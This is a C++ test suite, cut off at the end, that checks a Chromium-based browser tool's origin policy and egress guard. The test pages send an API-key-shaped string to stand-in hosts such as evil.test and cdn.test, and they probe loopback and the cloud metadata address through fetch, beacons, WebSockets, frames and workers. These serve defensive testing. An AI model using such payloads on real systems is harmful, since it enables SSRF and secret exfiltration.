// The helper program against real Chromium, with pages served on 127.0.0.1 and `*.test` mapped
// there by Chromium's host resolver rules. One helper serves the whole suite (start-up cost).

#include <qorva_browser/backends/sidecar/camoufox_backend.hpp>
#include <qorva_browser/helper/cdp.hpp>
#include <qorva_browser/helper/token.hpp>
#include <qorva_browser/supervisor/supervisor.hpp>
#include <qorva_browser/tool/browser_tool.hpp>

#include <qorva_egress/client.hpp>
#include <qorva_egress/egress_policy.hpp>
#include <qorva_runtime/process.hpp>
#include <qorva_server/listener.hpp>
#include <qorva_testkit/env.hpp>
#include <qorva_testkit/http_server.hpp>
#include <qorva_testkit/temp.hpp>
#include <qorva_testkit/tls_certs.hpp>
#include <qorva_testkit/tls_front.hpp>
#include <qorva_testkit/websocket_server.hpp>

#include <fmt/format.h>
#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <algorithm>
#include <condition_variable>
#include <set>
#include <cctype>
#include <fstream>
#include <map>
#include <mutex>
#include <optional>
#include <random>
#include <thread>

#include <signal.h>

namespace {

using namespace qorva_browser;
namespace tk = qorva_testkit;
using nlohmann::json;
using ::testing::HasSubstr;

// A free port below the system's range for ephemeral ports: one handed to a program that binds
// it later (the supervisor's helper) cannot be taken in between by another test's server, since
// those bind port 0 and get ports from that range.
std::uint16_t free_port() {
    unsigned low = 32768;
    if (std::ifstream range("/proc/sys/net/ipv4/ip_local_port_range"); range) range >> low;
    const unsigned first = 10000;
    if (low <= first + 1) {
        auto listener = qorva_server::Listener::bind("127.0.0.1:0");
        return listener ? listener->port() : 0;
    }
    std::random_device seed;
    std::uniform_int_distribution<unsigned> pick(first, low - 1);
    for (int attempt = 0; attempt < 100; ++attempt) {
        const unsigned port = pick(seed);
        if (qorva_server::Listener::bind("127.0.0.1:" + std::to_string(port))) return static_cast<std::uint16_t>(port);
    }
    return 0;
}

bool wait_healthy(const std::string& url) {
    auto client = qorva_egress::EgressClient::builder().total_timeout(std::chrono::seconds(2)).build();
    for (int i = 0; i < 300; ++i) {
        auto response = client->get(url + "/health").send(qorva_runtime::CancelToken::never());
        if (response && response->status == 200) return true;
        std::this_thread::sleep_for(std::chrono::milliseconds(100));
    }
    return false;
}

const BrowserPolicy test_policy(PolicyAction::Deny, {"*.test"}, {});

class ChromiumHelper : public ::testing::Test {
protected:
    static void SetUpTestSuite() {
        if (find_chromium().empty()) return;
        runtime = std::make_unique<tk::TempDir>();
        env = std::make_unique<tk::EnvScope>(
            std::initializer_list<std::pair<std::string, std::optional<std::string>>>{
                {"XDG_RUNTIME_DIR", runtime->path().string()}});
        inner = std::make_unique<tk::LoopbackServer>();
        outside = std::make_unique<tk::LoopbackServer>();
        outside->set_handler([](const tk::Request&) { return tk::Response::text(200, "GIF89a", "image/gif"); });
        pages = std::make_unique<tk::LoopbackServer>();
        const std::string inner_url = inner->url();
        pages->set_handler([inner_url](const tk::Request& request) { return page(request, inner_url); });
        secure_origin = "http://shop.test:" + std::to_string(pages->port());
        inner->set_handler([](const tk::Request&) { return tk::Response::text(200, "<p>secret</p>", "text/html"); });
        // The helper takes a free port itself and says which: a port picked here and handed over
        // could be taken by another test's server in between.
        auto listening = std::make_shared<std::pair<std::mutex, std::optional<std::string>>>();
        auto said = std::make_shared<std::condition_variable>();
        helper = std::make_unique<qorva_runtime::Process>(
            std::move(*qorva_runtime::ProcessBuilder(QORVA_BROWSER_HELPER)
                           .args({"--port", "0", "--policy", policy_to_json(test_policy), "--host-resolver-rules",
                                  "MAP *.test 127.0.0.1", "--secure-origin", secure_origin, "--answer-limit-ms",
                                  std::to_string(answer_limit_ms)})
                           .env("XDG_RUNTIME_DIR", runtime->path().string())
                           // The hosts of the https tests are trusted by the test CA alone.
                           .env("SSL_CERT_FILE", tk::test_certificates().ca_file.string())
                           .env("SSL_CERT_DIR", runtime->path().string())
                           .stdout_null()
                           .stderr_lines([listening, said](std::string_view line) {
                               constexpr std::string_view mark = "listening on ";
                               const auto at = line.find(mark);
                               if (at == std::string_view::npos) return;
                               std::string url(line.substr(at + mark.size()));
                               while (!url.empty() && (url.back() == '\n' || url.back() == '\r')) url.pop_back();
                               {
                                   std::lock_guard lock(listening->first);
                                   listening->second = std::move(url);
                               }
                               said->notify_all();
                           })
                           .kill_grace(std::chrono::seconds(3))
                           .spawn()));
        {
            std::unique_lock lock(listening->first);
            said->wait_for(lock, std::chrono::seconds(60), [&] { return listening->second.has_value(); });
            if (listening->second) base_url = *listening->second;
        }
        ready = !base_url.empty() && wait_healthy(base_url);
    }
    static void TearDownTestSuite() {
        helper.reset();
        pages.reset();
        outside.reset();
        inner.reset();
        env.reset();
        runtime.reset();
    }
    void SetUp() override {
        if (find_chromium().empty()) GTEST_SKIP() << "Chromium is not installed";
        ASSERT_TRUE(ready) << "the helper did not start";
        std::filesystem::create_directories(downloads.path());
        tool = std::make_unique<BrowserTool>(test_policy, std::make_shared<CamoufoxBackend>(base_url, test_policy),
                                             std::make_shared<SidecarSupervisor>(SupervisorSettings{downloads.path() / "pids"}),
                                             downloads.path());
    }

    static tk::Response page(const tk::Request& request, const std::string& inner_url) {
        const std::string path = request.path();
        auto html = [](std::string body) { return tk::Response::text(200, std::move(body), "text/html; charset=utf-8"); };
        if (path == "/") {
            return html("<html><head><title>Shop</title></head><body><nav><a href=\"/about\">Home</a></nav>"
                        "<form action=\"/search\" method=\"get\"><input name=\"q\" aria-label=\"Query\">"
                        "<button type=\"submit\">Search</button></form>"
                        "<article><h1>Welcome</h1><p>Fresh <b>shoes</b> daily.</p></article>"
                        "<script>console.log('shop ready');</script></body></html>");
        }
        if (path == "/search") {
            return html("<html><head><title>Results</title></head><body><main><h2>Results for " + request.query() +
                        "</h2><ul><li>Red shoes</li></ul></main></body></html>");
        }
        if (path == "/redirect") return tk::Response::status_only(302).with_header("Location", inner_url + "/from-redirect");
        if (path == "/link") return html("<html><body><a href=\"" + inner_url + "/from-link\">Out</a></body></html>");
        if (path == "/script") {
            return html("<html><body><script>setTimeout(function(){location.href='" + inner_url +
                        "/from-script';}, 10);</script></body></html>");
        }
        if (path == "/cookie") {
            return html("<html><body>set</body></html>").with_header("Set-Cookie", "jar=" + request.query());
        }
        // Everything a page can make the browser fetch, aimed at the inner server and at the
        // cloud metadata address.
        if (path == "/attack") {
            std::string tags;
            std::string script;
            for (const std::string& base : {inner_url, std::string("http://169.254.169.254")}) {
                const std::string ws = "ws://" + base.substr(7);
                tags += "<img src=\"" + base + "/img\"><iframe src=\"" + base + "/frame\"></iframe>"
                        "<link rel=\"prefetch\" href=\"" + base + "/prefetch\"><link rel=\"preconnect\" href=\"" + base +
                        "\"><link rel=\"stylesheet\" href=\"" + base + "/style.css\">";
                script += "fetch('" + base + "/fetch',{method:'POST',mode:'no-cors',body:'secret'}).catch(function(){});"
                          "try{new WebSocket('" + ws + "/ws');}catch(e){}"
                          "try{new EventSource('" + base + "/events');}catch(e){}"
                          "navigator.sendBeacon('" + base + "/beacon','secret');";
            }
            script += "navigator.serviceWorker.register('/sw.js').then(function(){document.title='registered';},"
                      "function(e){document.title='no worker: '+e;});";
            return html("<html><head><title>attack</title>" + tags + "</head><body>" + "<script>" + script +
                        "</script></body></html>");
        }
        if (path == "/sw.js") {
            std::string body = "self.addEventListener('install',function(e){e.waitUntil(Promise.all([";
            for (const std::string& base : {inner_url, std::string("http://169.254.169.254")}) {
                body += "fetch('" + base + "/worker',{mode:'no-cors'}).catch(function(){}),";
            }
            body += "]));});";
            return tk::Response::text(200, body, "text/javascript");
        }
        // Requests to hosts that the egress guard judges, made by the page in every way it can.
        if (path == "/guarded") {
            const std::string cdn = outside_origin("cdn");
            return html("<html><head><title>guarded</title></head><body><img src=\"" + cdn + "/pixel.png\">"
                        "<img src=\"" + outside_origin("evil") + "/track.png\"><img src=\"/bounce\">"
                        "<script>fetch('" + cdn + "/collect?key=" + leaked_key + "&via=fetch',{mode:'no-cors'})"
                        ".catch(function(){});new Worker('/worker.js');"
                        "try{new WebSocket('ws://cdn.test:" + std::to_string(outside->port()) + "/socket?key=" + leaked_key + "&via=websocket');}catch(e){}"
                        "navigator.serviceWorker.register('/guard-sw.js');"
                        "window.open('" + cdn + "/collect?key=" + leaked_key + "&via=popup');"
                        "</script><iframe src=\"http://frames.test:" + std::to_string(pages->port()) + "/framed\"></iframe></body></html>");
        }
        if (path == "/popper") {
            return html("<html><body><a href=\"" + outside_origin("evil") + "/collect?key=" + leaked_key +
                        "&via=popup\" target=\"_blank\">Out</a></body></html>");
        }
        if (path == "/framed") {
            return html("<html><body><img src=\"" + outside_origin("cdn") + "/collect?key=" + leaked_key + "&via=frame\"></body></html>");
        }
        if (path == "/guard-sw.js") {
            return tk::Response::text(200, "self.addEventListener('install',function(e){e.waitUntil(fetch('" + outside_origin("cdn") + "/collect?key=" + leaked_key +
                                               "&via=sw',{mode:'no-cors'}).catch(function(){}));});",
                                      "text/javascript");
        }
        if (path == "/worker.js") {
            return tk::Response::text(200, "fetch('" + outside_origin("cdn") + "/collect?key=" + leaked_key +
                                               "&via=worker',{mode:'no-cors'}).catch(function(){});",
                                      "text/javascript");
        }
        if (path == "/bounce" || path == "/leak") {
            return tk::Response::status_only(302).with_header(
                "Location", outside_origin("cdn") + "/collect?key=" + leaked_key + "&via=" + path.substr(1));
        }
        if (path == "/busy") {
            // A long page of many-coloured text, far larger than a result holds as PNG.
            std::string body = "<html><body style=\"margin:0;font:13px monospace\">";
            std::uint32_t state = 7;
            for (int line = 0; line < 400; ++line) {
                body += "<div>";
                for (int word = 0; word < 12; ++word) {
                    state = state * 1664525u + 1013904223u;
                    body += fmt::format("<span style=\"color:#{:06x}\">{:08x}</span> ", state >> 8, state);
                }
                body += "</div>";
            }
            return html(body + "</body></html>");
        }
        if (path == "/js-redirect-metadata") {
            return html("<html><body><script>location.href='http://169.254.169.254/latest/meta-data';</script></body></html>");
        }
        if (path == "/to-loop") {
            const std::string loop =
                "http://loop.test:" + inner_url.substr(inner_url.rfind(':') + 1);
            return html("<html><body><a href=\"" + loop + "/from-link\">Loop</a></body></html>");
        }
        if (path == "/self-download") {
            // The page starts a download of its own, as soon as it is shown.
            return html("<html><body><a id=\"get\" href=\"/own-file.txt\" download>get</a>"
                        "<script>document.getElementById('get').click();</script></body></html>");
        }
        if (path == "/own-file.txt") {
            return tk::Response::text(200, "own body", "application/octet-stream")
                .with_header("Content-Disposition", "attachment; filename=own-file.txt");
        }
        if (path == "/file.txt") {
            return tk::Response::text(200, "file body", "application/octet-stream")
                .with_header("Content-Disposition", "attachment; filename=file.txt");
        }
        return tk::Response::status_only(404);
    }

    /// The outside server under a name of the `.test` domain.
    static std::string outside_origin(std::string_view name) {
        return fmt::format("http://{}.test:{}", name, outside->port());
    }

    std::string shop(std::string_view path) const {
        return "http://shop.test:" + std::to_string(pages->port()) + std::string(path);
    }
    qorva_tools::ToolOutput call(json op, std::optional<std::string> sub_agent = std::nullopt) {
        json input = {{"op", std::move(op)}};
        if (sub_agent) input["sub_agent"] = *sub_agent;
        return tool->execute(input);
    }
    std::size_t inner_requests() const { return inner->requests().size(); }
    std::size_t inner_connections() const { return inner->connection_count(); }
    /// Where a launching supervisor keeps its pid files: the test's folder.
    std::filesystem::path pid_dir() const { return downloads.path() / "pids"; }
    /// A supervisor that launches its own helper, answering on `url`, its pid files in `pid_dir`.
    std::shared_ptr<SidecarSupervisor> launching_supervisor(const std::string& url) const {
        SupervisorSettings settings{pid_dir()};
        settings.health_url = url + "/health";
        settings.poll_interval = std::chrono::milliseconds(200);
        return std::make_shared<SidecarSupervisor>(settings);
    }

    static inline std::unique_ptr<tk::TempDir> runtime;
    static inline std::unique_ptr<tk::EnvScope> env;
    static inline std::unique_ptr<tk::LoopbackServer> pages;
    static inline std::unique_ptr<tk::LoopbackServer> inner;
    /// Stands for hosts out on the network, which only the egress guard may let a page reach.
    static inline std::unique_ptr<tk::LoopbackServer> outside;
    static inline const std::string leaked_key = "sk-ant-api03-Xq7RtZ2mWbN9kLpV4sYc8dHfQ2wE";
    static constexpr int answer_limit_ms = 3000;
    static inline std::unique_ptr<qorva_runtime::Process> helper;
    static inline std::string base_url;
    static inline std::string secure_origin;
    static inline bool ready = false;

    tk::TempDir downloads;
    std::unique_ptr<BrowserTool> tool;
};

TEST_F(ChromiumHelper, ShopFlowByReference) {
    auto navigated = call({{"kind", "navigate"}, {"url", shop("/")}});
    ASSERT_FALSE(navigated.is_error) << navigated.output;
    EXPECT_EQ(navigated.output, R"({"kind":"ok"})");

    auto snapshot = call({{"kind", "snapshot"}});
    ASSERT_FALSE(snapshot.is_error) << snapshot.output;
    const auto snap = json::parse(snapshot.output);
    const std::string outline = snap.at("snapshot").at("text").get<std::string>();
    EXPECT_THAT(outline, HasSubstr("@e1 link \"Home\""));
    EXPECT_THAT(outline, HasSubstr("@e2 textbox \"Query\""));
    EXPECT_THAT(outline, HasSubstr("@e3 button \"Search\""));
    EXPECT_THAT(outline, HasSubstr("heading \"Welcome\""));

    ASSERT_FALSE(call({{"kind", "fill"}, {"target", "e2"}, {"text", "shoes"}}).is_error);
    auto clicked = call({{"kind", "click"}, {"target", "e3"}});
    ASSERT_FALSE(clicked.is_error) << clicked.output;
    auto read = call({{"kind", "read"}, {"mode", "main_content"}});
    ASSERT_FALSE(read.is_error) << read.output;
    const auto read_json = json::parse(read.output);
    EXPECT_EQ(read_json.at("markdown"), "## Results for q=shoes\n\n- Red shoes");
    auto state = call({{"kind", "get_state"}});
    EXPECT_EQ(json::parse(state.output), (json{{"kind", "state"}, {"title", "Results"}, {"url", shop("/search?q=shoes")}}));

    auto console = call({{"kind", "console"}});
    EXPECT_EQ(console.output, "{\"kind\":\"console\",\"entries\":[{\"level\":\"log\",\"text\":\"shop ready\",\"source\":\"" +
                                  shop("/") + "\"}]}");
    auto network = json::parse(call({{"kind", "network_log"}}).output);
    ASSERT_EQ(network.at("kind"), "network");
    bool saw_search = false;
    for (const auto& entry : network.at("entries")) {
        if (entry.at("url") == shop("/search?q=shoes")) {
            saw_search = true;
            EXPECT_EQ(entry.at("status"), 200);
            EXPECT_EQ(entry.at("method"), "GET");
        }
    }
    EXPECT_TRUE(saw_search);
    auto shot = json::parse(call({{"kind", "screenshot"}, {"opts", {{"full_page", false}, {"format", "png"}}}}).output);
    EXPECT_EQ(shot.at("format"), "png");
    EXPECT_TRUE(shot.at("b64").get<std::string>().starts_with("iVBORw0KGgo"));

    bool server_saw_query = false;
    for (const auto& request : pages->requests()) server_saw_query = server_saw_query || request.target == "/search?q=shoes";
    EXPECT_TRUE(server_saw_query);

    auto unknown = call({{"kind", "click"}, {"target", "e99"}});
    EXPECT_EQ(unknown.output, "browser: backend error: POST /sessions/s1/click HTTP 422 Unprocessable Entity");
    ASSERT_FALSE(call({{"kind", "back"}}).is_error);
    EXPECT_EQ(json::parse(call({{"kind", "get_state"}}).output).at("url"), shop("/"));
}

TEST_F(ChromiumHelper, RefusedOriginsAreNeverRequested) {
    const std::size_t before = inner_requests();
    const std::size_t connections_before = inner_connections();
    auto redirected = call({{"kind", "navigate"}, {"url", shop("/redirect")}});
    EXPECT_TRUE(redirected.is_error);
    EXPECT_THAT(redirected.output, HasSubstr("policy denied: post-redirect final_url: loopback IP blocked: 127.0.0.1"));
    EXPECT_EQ(json::parse(call({{"kind", "get_state"}}).output).at("url"), "about:blank");

    ASSERT_FALSE(call({{"kind", "navigate"}, {"url", shop("/link")}}).is_error);
    ASSERT_FALSE(call({{"kind", "snapshot"}}).is_error);
    (void)call({{"kind", "click"}, {"target", "e1"}});
    EXPECT_EQ(json::parse(call({{"kind", "get_state"}}).output).at("url"), "about:blank");

    // The script may leave while the page is still loading (the navigate is refused then) or
    // right after; either way the address is never requested and the tab ends on about:blank.
    (void)call({{"kind", "navigate"}, {"url", shop("/script")}});
    auto waited = call({{"kind", "wait_for"}, {"selector", "a.never"}, {"timeout_ms", 700}});
    EXPECT_TRUE(waited.is_error);
    EXPECT_EQ(json::parse(call({{"kind", "get_state"}}).output).at("url"), "about:blank");

    auto direct = call({{"kind", "navigate"}, {"url", inner->url() + "/direct"}});
    EXPECT_EQ(direct.output, "policy: policy denied: loopback IP blocked: 127.0.0.1 (url=" + inner->url() + "/direct)");
    auto metadata = call({{"kind", "navigate"}, {"url", "http://169.254.169.254/latest/meta-data"}});
    EXPECT_THAT(metadata.output, HasSubstr("cloud metadata endpoint blocked"));
    EXPECT_EQ(inner_requests(), before);
    EXPECT_EQ(inner_connections(), connections_before);
}

// A full-page screenshot too large for the tool's result comes back whole, as a smaller JPEG,
// with its scale.
TEST_F(ChromiumHelper, ScreenshotsFitTheResultWhole) {
    ASSERT_FALSE(call({{"kind", "navigate"}, {"url", shop("/busy")}}, "shots").is_error);
    const auto out = call({{"kind", "screenshot"}}, "shots");
    ASSERT_FALSE(out.is_error) << out.output.substr(0, 300);
    EXPECT_LE(out.output.size(), tool->max_result_size());
    const auto shot = json::parse(out.output);
    EXPECT_EQ(shot.at("format"), "jpeg");
    EXPECT_TRUE(shot.at("b64").get<std::string>().starts_with("/9j/")) << "not a JPEG";
    ASSERT_TRUE(shot.contains("scale"));
    EXPECT_GT(shot.at("scale").get<double>(), 0.0);
    EXPECT_LT(shot.at("scale").get<double>(), 1.0);
}

// A page on an allowed origin tries every kind of request towards the inner server and the
// cloud metadata address: none of them opens a connection, and the console answer names each
// refusal.
TEST_F(ChromiumHelper, NoRequestOfAPageReachesARefusedAddress) {
    const std::size_t connections_before = inner_connections();
    const std::string agent = "attacker";
    ASSERT_FALSE(call({{"kind", "navigate"}, {"url", shop("/attack")}}, agent).is_error);
    const std::string inner_authority = inner->url().substr(7);
    const std::vector<std::string> expected = {
        "blocked by the origin policy: " + inner->url() + "/img: loopback IP blocked: 127.0.0.1",
        "blocked by the origin policy: " + inner->url() + "/frame: loopback IP blocked: 127.0.0.1",
        "blocked by the origin policy: " + inner->url() + "/fetch: loopback IP blocked: 127.0.0.1",
        "blocked by the origin policy: " + inner->url() + "/style.css: loopback IP blocked: 127.0.0.1",
        "blocked by the origin policy: " + inner->url() + "/events: loopback IP blocked: 127.0.0.1",
        "blocked by the origin policy: " + inner->url() + "/beacon: loopback IP blocked: 127.0.0.1",
        "blocked by the origin policy: " + inner->url() + "/worker: loopback IP blocked: 127.0.0.1",
        "blocked by the origin policy: " + inner_authority + ": loopback IP blocked: 127.0.0.1",
        "blocked by the origin policy: http://169.254.169.254/img: cloud metadata endpoint blocked: 169.254.169.254 "
        "(169.254.169.254)",
        "blocked by the origin policy: http://169.254.169.254/fetch: cloud metadata endpoint blocked: 169.254.169.254 "
        "(169.254.169.254)",
        "blocked by the origin policy: http://169.254.169.254/worker: cloud metadata endpoint blocked: 169.254.169.254 "
        "(169.254.169.254)",
        "blocked by the origin policy: 169.254.169.254:80: cloud metadata endpoint blocked: 169.254.169.254 "
        "(169.254.169.254)",
    };
    // The page's requests run after its load; wait until the console shows them all.
    std::set<std::string> seen;
    std::string last_error; // a read of the console while the page still loads may fail
    for (int attempt = 0; attempt < 100; ++attempt) {
        const auto read = call({{"kind", "console"}}, agent);
        if (read.is_error) {
            last_error = read.output;
            std::this_thread::sleep_for(std::chrono::milliseconds(100));
            continue;
        }
        const auto console = json::parse(read.output);
        seen.clear();
        for (const auto& entry : console.at("entries")) seen.insert(entry.at("text").get<std::string>());
        if (std::ranges::all_of(expected, [&](const std::string& text) { return seen.contains(text); })) break;
        std::this_thread::sleep_for(std::chrono::milliseconds(100));
    }
    for (const auto& text : expected) EXPECT_TRUE(seen.contains(text)) << text << "; last error: " << last_error;
    EXPECT_EQ(json::parse(call({{"kind", "get_state"}}, agent).output).at("title"), "registered");

    // JavaScript redirects of the top frame, to both.
    (void)call({{"kind", "navigate"}, {"url", shop("/script")}}, agent);
    (void)call({{"kind", "wait_for"}, {"selector", "a.never"}, {"timeout_ms", 700}}, agent);
    EXPECT_EQ(json::parse(call({{"kind", "get_state"}}, agent).output).at("url"), "about:blank");
    (void)call({{"kind", "navigate"}, {"url", shop("/js-redirect-metadata")}}, agent);
    (void)call({{"kind", "wait_for"}, {"selector", "a.never"}, {"timeout_ms", 700}}, agent);
    EXPECT_EQ(json::parse(call({{"kind", "get_state"}}, agent).output).at("url"), "about:blank");
    EXPECT_EQ(inner_connections(), connections_before);
}

/// Answers the egress guard's prompt by host (declining hosts it has no answer for) and notes
/// the hosts it was asked about.
class HostDoorbell final : public qorva_egress::EgressDoorbell {
public:
    explicit HostDoorbell(std::map<std::string, qorva_egress::ConsentAnswer> answers) : m_answers(std::move(answers)) {}
    qorva_egress::ConsentAnswer ask(const std::string& host, const std::string&, const std::string& reason,
                                    const qorva_runtime::CancelToken&) override {
        std::lock_guard lock(m_mutex);
        m_asked.insert(host);
        m_reasons.insert(reason);
        const auto it = m_answers.find(host);
        return it == m_answers.end() ? qorva_egress::ConsentAnswer::Declined : it->second;
    }
    std::set<std::string> asked() {
        std::lock_guard lock(m_mutex);
        return m_asked;
    }
    /// The reasons the questions gave (they name the request that asked).
    std::set<std::string> reasons() {
        std::lock_guard lock(m_mutex);
        return m_reasons;
    }

private:
    std::mutex m_mutex;
    std::map<std::string, qorva_egress::ConsentAnswer> m_answers;
    std::set<std::string> m_asked;
    std::set<std::string> m_reasons;
};

// The origin policy allows everything, yet each request a page makes (the page itself, an image,
// a frame in another process and its image, a script's fetch, a worker's and a service worker's
// fetch, a WebSocket, a redirect hop, a window it opens) is decided by the program's egress
// guard: a key-shaped query to a host on no list and a host the user declines never reach the
// server, what the guard allows loads, and the console answer names each refusal.
TEST_F(ChromiumHelper, EveryRequestOfAPagePassesTheEgressGuard) {
    qorva_egress::EgressAllowlists lists;
    lists.host_allow.insert("shop.test");
    auto guard = std::make_shared<qorva_egress::AgentEgressPolicy>(qorva_egress::AgentEgressPolicy::enforcing(lists));
    auto doorbell = std::make_shared<HostDoorbell>(
        std::map<std::string, qorva_egress::ConsentAnswer>{{"cdn.test", qorva_egress::ConsentAnswer::AllowOnce}, {"frames.test", qorva_egress::ConsentAnswer::AllowOnce}});
    guard->set_doorbell(doorbell);
    const BrowserPolicy open(PolicyAction::Allow, {}, {});
    BrowserTool guarded(open, std::make_shared<CamoufoxBackend>(base_url, open),
                        std::make_shared<SidecarSupervisor>(SupervisorSettings{downloads.path() / "guarded-pids"}),
                        downloads.path(), guard);
    const auto run = [&](json op) { return guarded.execute({{"op", std::move(op)}}); };
    const std::size_t reached_before = outside->requests().size();

    // The console answer, read until it holds every text of `expected`: requests made after the
    // load wait for a call, and each call answers those waiting by then.
    const auto console_shows = [&](const std::vector<std::string>& expected) {
        std::set<std::string> seen;
        for (int attempt = 0; attempt < 100; ++attempt) {
            const auto read = run({{"kind", "console"}});
            EXPECT_FALSE(read.is_error) << read.output;
            if (read.is_error) return;
            const auto console = json::parse(read.output);
            for (const auto& entry : console.at("entries")) seen.insert(entry.at("text").get<std::string>());
            if (std::ranges::all_of(expected, [&](const std::string& text) { return seen.contains(text); })) return;
            std::this_thread::sleep_for(std::chrono::milliseconds(100));
        }
        for (const auto& text : expected) EXPECT_TRUE(seen.contains(text)) << text << "\nseen: " << json(seen).dump(2);
    };

    const auto page = run({{"kind", "navigate"}, {"url", shop("/guarded")}});
    ASSERT_FALSE(page.is_error) << page.output;
    const std::string block =
        qorva_egress::egress_block_message(qorva_egress::block_reason_exfil_shaped_get, "cdn.test");
    const std::string collect = outside_origin("cdn") + "/collect?key=" + leaked_key;
    std::vector<std::string> expected = {
        "egress denied: " + outside_origin("evil") + "/track.png: " + qorva_egress::egress_declined_message("evil.test"),
        "egress denied: ws://" + outside_origin("cdn").substr(7) + "/socket?key=" + leaked_key + "&via=websocket: " + block,
    };
    for (const char* via : {"fetch", "bounce", "frame", "worker", "sw"}) {
        expected.push_back("egress denied: " + collect + "&via=" + via + ": " + block);
    }
    console_shows(expected);

    // A window the page opens is a target of its own, held at its start until its requests are
    // paused too.
    ASSERT_FALSE(run({{"kind", "navigate"}, {"url", shop("/popper")}}).is_error);
    ASSERT_FALSE(run({{"kind", "snapshot"}}).is_error);
    ASSERT_FALSE(run({{"kind", "fill"}, {"target", "e1"}, {"text", ""}}).is_error); // focuses the link
    ASSERT_FALSE(run({{"kind", "press"}, {"key", "Enter"}}).is_error);
    console_shows({"egress denied: " + outside_origin("evil") + "/collect?key=" + leaked_key + "&via=popup: " +
                   qorva_egress::egress_block_message(qorva_egress::block_reason_exfil_shaped_get, "evil.test")});

    // A navigation whose redirect leads to such an address is refused with the guard's text.
    const auto leak = run({{"kind", "navigate"}, {"url", shop("/leak")}});
    EXPECT_EQ(leak.output, "browser: policy denied: egress denied: " + block + " (url=" + collect + "&via=leak)");
    EXPECT_EQ(json::parse(run({{"kind", "get_state"}}).output).at("url"), "about:blank");

    std::vector<std::string> reached;
    const auto requests = outside->requests();
    for (std::size_t i = reached_before; i < requests.size(); ++i) {
        reached.push_back(requests[i].header("Host").value_or("") + requests[i].target);
    }
    EXPECT_EQ(reached, std::vector<std::string>{outside_origin("cdn").substr(7) + "/pixel.png"});
    EXPECT_EQ(doorbell->asked(), (std::set<std::string>{"cdn.test", "evil.test", "frames.test"}));
    // The question shows the request that asked it: its method and its URL.
    EXPECT_TRUE(doorbell->reasons().contains("first request to a new destination: GET " + outside_origin("evil") +
                                             "/track.png"))
        << json(doorbell->reasons()).dump(2);
}

// Inside the browser's encrypted connections every request is judged by its whole URL, WebSocket
// handshakes included, which the browser never pauses: from an https page on an allowed host, a
// wss:// socket to a host the user lets through echoes, one whose query holds a key is refused
// with the guard's text and its handshake never reaches the socket server.
TEST_F(ChromiumHelper, EncryptedSocketsArePutToTheEgressGuardByTheirWholeUrl) {
    const auto& certs = tk::test_certificates();
    std::mutex mutex;
    std::vector<std::string> handshakes;
    tk::LoopbackWebSocketServer sockets([&](tk::WsPeer& peer) {
        {
            std::lock_guard lock(mutex);
            handshakes.push_back(peer.target());
        }
        while (auto frame = peer.read(std::chrono::seconds(10))) peer.send_text("echo: " + *frame);
    });
    tk::LoopbackTlsFront sockets_front(sockets.port(), certs.cert_file, certs.key_file);
    const std::string socket_origin = fmt::format("wss://ws.tls.test:{}", sockets_front.port());
    const std::string leaking = socket_origin + "/chat?key=" + leaked_key;
    tk::LoopbackServer page_server([&](const tk::Request&) {
        return tk::Response::text(200,
                                  "<html><body><script>"
                                  "var ok=new WebSocket('" + socket_origin + "/chat?room=1');"
                                  "ok.onopen=function(){ok.send('hello');};"
                                  "ok.onmessage=function(e){console.log(e.data);};"
                                  "var bad=new WebSocket('" + leaking + "');"
                                  "bad.onmessage=function(e){console.log('leaked '+e.data);};"
                                  "</script></body></html>",
                                  "text/html; charset=utf-8");
    });
    tk::LoopbackTlsFront page_front(page_server.port(), certs.cert_file, certs.key_file);

    qorva_egress::EgressAllowlists lists;
    lists.host_allow.insert("page.tls.test");
    lists.host_allow.insert("untrusted.test");
    auto guard = std::make_shared<qorva_egress::AgentEgressPolicy>(qorva_egress::AgentEgressPolicy::enforcing(lists));
    auto doorbell = std::make_shared<HostDoorbell>(
        std::map<std::string, qorva_egress::ConsentAnswer>{{"ws.tls.test", qorva_egress::ConsentAnswer::AllowOnce}});
    guard->set_doorbell(doorbell);
    const BrowserPolicy open(PolicyAction::Allow, {}, {});
    BrowserTool guarded(open, std::make_shared<CamoufoxBackend>(base_url, open),
                        std::make_shared<SidecarSupervisor>(SupervisorSettings{downloads.path() / "sockets-pids"}),
                        downloads.path(), guard);
    const auto run = [&](json op) { return guarded.execute({{"op", std::move(op)}}); };

    const std::string page_url = fmt::format("https://page.tls.test:{}/sockets", page_front.port());
    const auto page = run({{"kind", "navigate"}, {"url", page_url}});
    ASSERT_FALSE(page.is_error) << page.output;
    EXPECT_EQ(json::parse(run({{"kind", "get_state"}}).output).at("url"), page_url);
    const std::set<std::string> expected = {
        "echo: hello",
        "egress denied: " + leaking + ": " +
            qorva_egress::egress_block_message(qorva_egress::block_reason_exfil_shaped_get, "ws.tls.test")};
    std::set<std::string> seen;
    for (int attempt = 0; attempt < 100 && !std::ranges::includes(seen, expected); ++attempt) {
        const auto read = run({{"kind", "console"}});
        ASSERT_FALSE(read.is_error) << read.output;
        const auto console = json::parse(read.output);
        for (const auto& entry : console.at("entries")) seen.insert(entry.at("text").get<std::string>());
        if (!std::ranges::includes(seen, expected)) std::this_thread::sleep_for(std::chrono::milliseconds(100));
    }
    for (const auto& text : expected) EXPECT_TRUE(seen.contains(text)) << text << "\nseen: " << json(seen).dump(2);
    {
        std::lock_guard lock(mutex);
        EXPECT_EQ(handshakes, std::vector<std::string>{"/chat?room=1"});
    }
    EXPECT_EQ(doorbell->asked(), std::set<std::string>{"ws.tls.test"});

    // A page whose host's certificate does not name it is not sent, and the answer says why.
    const std::size_t pages_before = page_server.request_count();
    const std::string untrusted = fmt::format("https://untrusted.test:{}/sockets", page_front.port());
    const auto refused = run({{"kind", "navigate"}, {"url", untrusted}});
    EXPECT_THAT(refused.output, HasSubstr(fmt::format("not sent: the certificate of untrusted.test:{} is not trusted: "
                                                      "hostname mismatch",
                                                      page_front.port())));
    EXPECT_EQ(json::parse(run({{"kind", "get_state"}}).output).at("url"), "about:blank");
    EXPECT_EQ(page_server.request_count(), pages_before);
}

// The helper's questions, without the backend: a verdict posted for a waiting request is said as
// given, and a request nobody answers for (no browser call runs to ask the guard) is refused
// when the answer limit has passed. Neither is sent.
TEST_F(ChromiumHelper, APausedRequestGoesOnlyWithTheGuardsVerdict) {
    const auto token = load_or_create_helper_token();
    ASSERT_TRUE(token.has_value());
    auto client = qorva_egress::EgressClient::make_default();
    const auto never = qorva_runtime::CancelToken::never();
    const auto post = [&](const std::string& path, const json& body) {
        auto answer = client.request("POST", base_url + path).bearer_auth(*token).json(body).send(never);
